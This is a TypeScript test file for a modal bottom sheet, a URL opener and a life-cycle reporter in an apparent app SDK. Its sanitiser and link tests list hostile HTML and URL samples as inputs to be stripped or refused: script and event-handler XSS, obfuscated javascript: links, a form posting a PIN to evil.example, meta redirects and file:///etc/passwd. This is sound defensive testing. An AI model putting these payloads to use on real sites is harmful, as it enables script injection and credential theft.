// @vitest-environment jsdom
import { act, cleanup, fireEvent, render, screen } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { NotificationCenter, Util } from '../util';
import { InternalSDK, LanguageString, UrlLauncher } from '../facade';
import { LogDatabase } from '../storage';
import { ChannelTimeoutError, Platform, installMemoryPlatform, type MemoryPlatform } from '../../platform';
import { platformUrlLauncher } from '../app/url_launching';
import { ModalBottomSheet } from './modal_bottom_sheet';
import { SheetLayer } from './sheet_layer';
import { SheetNavigator } from './sheet_navigator';
import { AppLifecycleStateData, LifeCycleReporter } from './life_cycle_widget';

// The shared objects are reset before the layer is rendered, so the layer starts on a fresh
// navigator and no sheet or observer is left from the test before.
beforeEach(() => {
  NotificationCenter.resetForTests();
  SheetNavigator.resetForTests();
  render(<SheetLayer />);
});
// Many tests search the whole document, where a sheet left mounted would be found by the next one.
afterEach(cleanup);

/**
 * Lists the buttons' keys in document order. The prefix leaves out the cross and the body, whose
 * keys start differently.
 */
const keys = () => [...document.querySelectorAll('[data-key^="modal_bottom_sheet.button"]')].map((e) => e.getAttribute('data-key'));

describe('message sheet', () => {
  // An empty label counts as no label. In the last row the caller's own widget takes the primary
  // button's place, and since it carries its own key the list is empty although a label was given.
  it.each([
    [{}, []],
    [{ primaryBtnText: '' }, []],
    [{ primaryBtnText: 'OK', secondaryBtnText: 'Later' }, ['modal_bottom_sheet.button01', 'modal_bottom_sheet.button02']],
    [{ primaryBtnText: 'OK', primaryBtnWidget: <b data-key="own">own</b> }, []],
  ])('options %j show buttons %j', async (options, expected) => {
    // The promise is dropped with void because it settles when the sheet closes; returning it to
    // act would leave the test waiting on a sheet that nobody closes.
    await act(async () => void ModalBottomSheet.showModal('body', null, 'Title', null, options));
    expect(keys()).toEqual(expected);
  });

  // Both buttons sit in one sheet: the first click must leave it open, the second must close it
  // and settle the promise of showModal.
  it('a button without a handler closes the sheet; one with a handler only calls it', async () => {
    const onPrimary = vi.fn();
    let closed = false;
    await act(async () => void ModalBottomSheet.showModal('b', null, 't', null, { primaryBtnText: 'Go', onPrimaryBtnClicked: onPrimary, secondaryBtnText: 'Close' }).then(() => (closed = true)));
    fireEvent.click(screen.getByText('Go'));
    expect(onPrimary).toHaveBeenCalledOnce();
    // The handler has run, yet the sheet is still there: closing is then the handler's own
    // business.
    expect(screen.queryAllByTestId('modal-sheet')).toHaveLength(1);
    // An async act lets the promises behind the closing settle before the closed flag is read.
    await act(async () => fireEvent.click(screen.getByText('Close')));
    expect(screen.queryAllByTestId('modal-sheet')).toHaveLength(0);
    expect(closed).toBe(true);
  });

  // Two sheets one after the other: the first must survive both ways of closing, the second is
  // opened with the defaults and must go on a barrier tap.
  it('not dismissible: neither the barrier nor Escape closes it; dismissible: the barrier does', async () => {
    await act(async () => void ModalBottomSheet.showModal('b', null, 't', null, { isDismissible: false, enableCrossBtn: false }));
    fireEvent.click(screen.getByTestId('modal-barrier'));
    fireEvent.keyDown(screen.getByRole('dialog'), { key: 'Escape' });
    expect(screen.queryAllByTestId('modal-sheet')).toHaveLength(1);
    expect(document.querySelector('[data-key="modal_bottom_sheet.cross"]')).toBeNull();
    // The first sheet cannot be dismissed and is still open, so the navigator is replaced and the
    // layer mounted again before the second half; otherwise two sheets would be counted.
    SheetNavigator.resetForTests();
    cleanup();
    render(<SheetLayer />);
    await act(async () => void ModalBottomSheet.showModal('b', null, 't', null));
    await act(async () => fireEvent.click(screen.getByTestId('modal-barrier')));
    expect(screen.queryAllByTestId('modal-sheet')).toHaveLength(0);
  });

  // The number is how many sheets are left after one Escape: none if dismissible, one if not.
  it.each([
    [true, 0],
    [false, 1],
  ])('dismissible %s: Escape, wherever the focus is, leaves %i sheets', async (isDismissible, left) => {
    await act(async () => void ModalBottomSheet.showModal('b', null, 't', null, { isDismissible }));
    // The focus has left the sheet (a tap beside it in the host page, say): Escape still reaches it.
    (document.activeElement as HTMLElement | null)?.blur();
    // Sent to the body element, not to the dialog, so a key listener on the sheet's own element
    // would not receive it.
    await act(async () => fireEvent.keyDown(document.body, { key: 'Escape' }));
    expect(screen.queryAllByTestId('modal-sheet')).toHaveLength(left);
  });

  it('the cross is named in the current language; the sheet takes the focus and gives it back to what opened it', async () => {
    // Translates a single key and returns the others unchanged, so 'Fermer' can come from no text
    // but the cross's.
    LanguageString.install({ getText: (k) => (k === 'general_close_modal_btn' ? 'Fermer' : k), currentLanguage: 'fr', defaultLanguage: 'en' });
    const opener = document.createElement('button');
    // An element outside the document cannot take the focus, so the opener has to be attached
    // first.
    document.body.append(opener);
    opener.focus();
    await act(async () => void ModalBottomSheet.showModal('b', null, 'Titre', null));
    const cross = document.querySelector<HTMLElement>('[data-key="modal_bottom_sheet.cross"]')!;
    expect(cross.getAttribute('aria-label')).toBe('Fermer');
    expect(screen.getByRole('dialog').contains(document.activeElement)).toBe(true);
    await act(async () => fireEvent.click(cross));
    // One more empty round, so that work queued by the closing has run before the focus is
    // checked.
    await act(async () => {});
    expect(document.activeElement).toBe(opener);
    // cleanup removes what render mounted; this button was attached by hand and has to be taken
    // out by hand.
    opener.remove();
  });

  it('the body is sanitised HTML', async () => {
    await act(async () => void ModalBottomSheet.showModal('<b>bold</b><img src=x onerror="alert(1)">', null, 't', null));
    const body = document.querySelector('[data-key="modal_bottom_sheet.body"]')!;
    expect(body.querySelector('b')?.textContent).toBe('bold');
    // Looks at the markup as text, so the handler's name would be found on whatever element it had
    // ended up.
    expect(body.innerHTML).not.toContain('onerror');
  });

  // Opens a message sheet with the given HTML and returns the body element as it stands in the
  // document, after the sanitising.
  const bodyOf = async (html: string): Promise<Element> => {
    await act(async () => void ModalBottomSheet.showModal(html, null, 't', null));
    return document.querySelector('[data-key="modal_bottom_sheet.body"]')!;
  };

  // The third column is a selector list of what must be missing from the body. The sample texts
  // contain Hi, Hello or PIN, which the second check relies on.
  it.each([
    ['a form posting to another site', '<form action="https://evil.example/steal" method="post"><input name="pin"><button>Send</button></form>Hello', 'form, input, button'],
    ['a password field', 'PIN: <input type="password" name="pin">', 'input'],
    ['a text area and a select', '<textarea>x</textarea><select><option>a</option></select>Hi', 'textarea, select, option'],
    ['a remote image', 'Hi<img src="https://tracker.example/p.png"><picture><source srcset="https://t.example/a.png"></picture>', 'img, picture, source'],
    ['a frame', 'Hi<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="x">', 'iframe, object, embed'],
    ['a full-screen overlay', '<div style="position:fixed;inset:0;z-index:9">Hi</div>', '[style]'],
    ['a style sheet', '<style>body{display:none}</style><link rel="stylesheet" href="https://e.example/s.css">Hi', 'style, link'],
    ['a redirect and a base', '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">Hi', 'meta, base'],
    ['scripts and handlers', '<script>alert(1)</script><b onclick="alert(1)" onmouseover="x()">Hi</b><svg><script>alert(1)</script></svg>', 'script, svg, [onclick], [onmouseover]'],
    ['ids, classes and data attributes', '<span id="cookie" class="x" data-x="1" title="t">Hi</span>', '[id], [class], [data-x], [title]'],
  ])('drops %s and keeps the text', async (_kind, html, forbidden) => {
    const body = await bodyOf(html);
    expect(body.querySelectorAll(forbidden)).toHaveLength(0);
    // Guards against passing by emptiness: a body that was simply blanked would satisfy the
    // selector check too.
    expect(body.textContent).toMatch(/Hi|Hello|PIN/);
  });

  it('keeps text, formatting elements and links', async () => {
    const body = await bodyOf('<p><b>bold</b> <i>it</i> <u>u</u><br><strong>s</strong></p><ul><li>one</li></ul><h3>T</h3><a href="https://club.example/rules">rules</a>');
    // Compares the complete list of tags in document order, nested ones included, so a dropped,
    // added or renamed element fails.
    expect([...body.querySelectorAll('*')].map((e) => e.tagName.toLowerCase())).toEqual(['p', 'b', 'i', 'u', 'br', 'strong', 'ul', 'li', 'h3', 'a']);
    expect(body.querySelector('a')?.getAttribute('href')).toBe('https://club.example/rules');
  });

  // Covers mixed case, a leading space and character references, which the HTML parser resolves
  // before an address is looked at: &#106; becomes j. Relative addresses and page anchors are
  // refused as well.
  it.each([
    'javascript:alert(1)', 'JaVaScRiPt:alert(1)', ' javascript:alert(1)', 'java&#x09;script:alert(1)', '&#106;avascript:alert(1)',
    'data:text/html,<script>alert(1)</script>', 'vbscript:msgbox(1)', 'file:///etc/passwd', '/relative/page', '#top',
  ])('a link to %s keeps its text but loses its address', async (href) => {
    const body = await bodyOf(`<a href="${href}" target="_top">tap</a>`);
    const link = body.querySelector('a')!;
    expect(link.textContent).toBe('tap');
    // Asks for the attribute to be gone, not empty: a link with an empty href still leads to the
    // current page.
    expect(link.hasAttribute('href')).toBe(false);
    expect(link.hasAttribute('target')).toBe(false);
  });

  // The layer is mounted here, so it is the given context alone that stops the sheet.
  it('opens nothing from a screen that is gone', async () => {
    await act(async () => void ModalBottomSheet.showModal('b', { mounted: false }, 't', null));
    expect(screen.queryAllByTestId('modal-sheet')).toHaveLength(0);
  });
});

// Runs on a memory platform that records each launch in a list, so the tests can read which
// address would have been opened and how.
describe('opening addresses', () => {
  let platform: MemoryPlatform;
  beforeEach(() => {
    // A new platform for each test, so the list of launches starts empty.
    platform = installMemoryPlatform();
    LogDatabase.resetForTests();
    UrlLauncher.install(platformUrlLauncher);
  });
  // Takes the launcher out of the shared facade again, so tests after this group do not inherit
  // it.
  afterEach(() => UrlLauncher.reset());

  describe('links in the message sheet', () => {
    // Clicks the first match inside the body and returns what fireEvent gives back: false if a
    // handler prevented the default action, true if the browser would have gone on with it.
    const tap = async (html: string, selector: string): Promise<boolean> => {
      await act(async () => void ModalBottomSheet.showModal(html, null, 't', null));
      const target = document.querySelector(`[data-key="modal_bottom_sheet.body"] ${selector}`)!;
      let navigated = true;
      await act(async () => {
        // Stored in an outer variable because the callback given to act returns nothing itself.
        navigated = fireEvent.click(target);
      });
      return navigated;
    };

    it.each([
      ['a web page', 'https://club.example/rules'],
      ['an e-mail address', 'mailto:help@club.example'],
      ['a phone number', 'tel:+41000000000'],
    ])('a tap on a link to %s opens it outside the module, never in this frame', async (_kind, url) => {
      // The click lands on the bold text inside the link, so the handler has to find the enclosing
      // link instead of relying on the clicked element.
      expect(await tap(`<p>See <a href="${url}"><b>here</b></a></p>`, 'b')).toBe(false);
      expect(platform.urlLauncher.launched).toEqual([{ url, inAppBrowser: false }]);
    });

    // The refused link has no address left, yet its click must still be prevented.
    it('a tap on a link whose address was refused opens nothing and does not navigate', async () => {
      expect(await tap('<a href="javascript:alert(1)">x</a>', 'a')).toBe(false);
      expect(platform.urlLauncher.launched).toEqual([]);
    });

    // The counterpart: the handler covers the whole body but must not prevent clicks on plain
    // text.
    it('a tap beside the links is left alone', async () => {
      expect(await tap('<p>plain <a href="https://club.example">x</a></p>', 'p')).toBe(true);
      expect(platform.urlLauncher.launched).toEqual([]);
    });
  });

  describe('the website opener', () => {
    it.each(['https://club.example', 'http://club.example/a?b=1', 'mailto:a@b.example', 'tel:+41000000000'])('opens %s', async (url) => {
      // The second argument has to arrive as inAppBrowser; the taps in the sheet expect false
      // there.
      await Util.openWebsite(url, true);
      expect(platform.urlLauncher.launched).toEqual([{ url, inAppBrowser: true }]);
    });

    // The same list goes through both helpers of Util and straight to the platform's launcher, so
    // a check made in the helpers alone would not pass.
    it.each([
      'javascript:alert(1)', 'JAVASCRIPT:alert(1)', ' javascript:alert(1)', 'java\tscript:alert(1)', 'data:text/html,<b>x</b>',
      'vbscript:msgbox(1)', 'file:///etc/passwd', 'blob:https://club.example/1', 'intent://x#Intent;end', '/relative', '',
    ])('refuses %j for every caller and only logs it', async (url) => {
      await Util.openWebsite(url);
      await Util.openDynamicWebsite(url, { forceWebPage: true });
      // The direct call has to answer false and not throw, so a caller can treat a refusal as a
      // normal result.
      expect(await Platform.urlLauncher.launch(url, { inAppBrowser: false })).toBe(false);
      expect(platform.urlLauncher.launched).toEqual([]);
      // Compares the end of the entry, so whatever the log puts in front of the message does not
      // matter.
      expect(LogDatabase.instance.entries.some((e) => e.endsWith(`Can not launch url: ${url}`))).toBe(true);
    });
  });
});

describe('life cycle', () => {
  let platform: MemoryPlatform;
  let posted: AppLifecycleStateData[];
  let host: string[];
  let dismissals: number;
  beforeEach(() => {
    platform = installMemoryPlatform();
    void platform;
    posted = [];
    host = [];
    dismissals = 0;
    // The names are written out as strings here, so a changed value behind the constants that
    // LifeCycleReporter uses would show up as a failure.
    NotificationCenter.instance.addObserver((o) => posted.push(o as AppLifecycleStateData), 'lifeCycleAppChangedNotificationName');
    NotificationCenter.instance.addObserver(() => (dismissals += 1), 'dismissFloatingActionButton');
    // States and the close call go into one list, so their order can be checked and not just that
    // they happened.
    InternalSDK.install({
      notifyCloseSDK: () => void host.push('close'),
      didChangedLifeCycle: async (s) => void host.push(s),
      didChangedAuthenticated: async () => {},
      didChangedFrozenMode: async () => {},
      onTokenExpired: async () => true,
      updateOptions: () => {},
    });
  });
  // Removes the stub, so later tests do not report to this group's host.
  afterEach(() => InternalSDK.install(null));

  it('posts the state with the two before it, tells the host, and asks to dismiss except on resume', () => {
    const r = new LifeCycleReporter();
    r.onChange('inactive');
    // At the first change there is no history yet, so the two earlier states fall back to the
    // current one.
    expect(posted[0]).toMatchObject({ current: 'inactive', previous: 'inactive', beforePrevious: 'inactive' });
    r.onChange('paused');
    r.onChange('resumed');
    // After inactive, paused, resumed the last state told is paused and the one before it
    // inactive.
    expect(posted[2]).toMatchObject({ current: 'resumed', previous: 'paused', beforePrevious: 'inactive' });
    expect(posted[2]!.isMoveBgToFg).toBe(true);
    // Counted before detached is sent: inactive and paused asked for the dismissal, resumed did
    // not.
    expect(dismissals).toBe(2);
    r.onChange('detached');
    // On detached the host hears the state first and the close call after it.
    expect(host).toEqual(['inactive', 'paused', 'resumed', 'detached', 'close']);
  });

  it('a host that gives no answer to the notice in time is only logged; the change is still posted', async () => {
    // Catches the log lines for the check below and keeps them out of the test output.
    const lines = vi.spyOn(console, 'log').mockImplementation(() => undefined);
    // Replaces the host from beforeEach with one whose answer fails, as it would after a timeout.
    InternalSDK.install({
      notifyCloseSDK: () => {},
      didChangedLifeCycle: () => Promise.reject(new ChannelTimeoutError('No reply to "sdk.on_life_cycle_changed"')),
      didChangedAuthenticated: async () => {},
      didChangedFrozenMode: async () => {},
      onTokenExpired: async () => true,
      updateOptions: () => {},
    });
    const unhandled = vi.fn();
    process.on('unhandledRejection', unhandled);
    try {
      new LifeCycleReporter().onChange('paused');
      // Node reports an unhandled rejection after the pending promise callbacks have run, so the
      // test has to let a real timer pass before it can say that none came.
      await new Promise((r) => setTimeout(r, 10));
      expect(unhandled).not.toHaveBeenCalled();
    } finally {
      // In finally, so a failed expectation does not leave the listener on the process for later
      // tests.
      process.off('unhandledRejection', unhandled);
    }
    // The change is posted without waiting for the host's answer, so the failure does not hold it
    // back.
    expect(posted.map((p) => p.current)).toEqual(['paused']);
    expect(lines.mock.calls.flat().join('\n')).toContain('LifeCycleWidget => didChangedLifeCycle: ChannelTimeoutError');
    lines.mockRestore();
  });

  // The columns are the current state, the one before and the one before that. Resumed after
  // inactive counts as a return if the state before was hidden, but not if it was resumed: then
  // the app merely lost the focus for a moment.
  it.each([
    ['resumed', 'inactive', 'resumed', false],
    ['resumed', 'inactive', 'hidden', true],
    ['paused', 'resumed', 'paused', false],
  ] as const)('current %s after %s and %s: back from the background %s', (c, p, b, expected) => {
    expect(new AppLifecycleStateData(c, p, b).isMoveBgToFg).toBe(expected);
  });
});
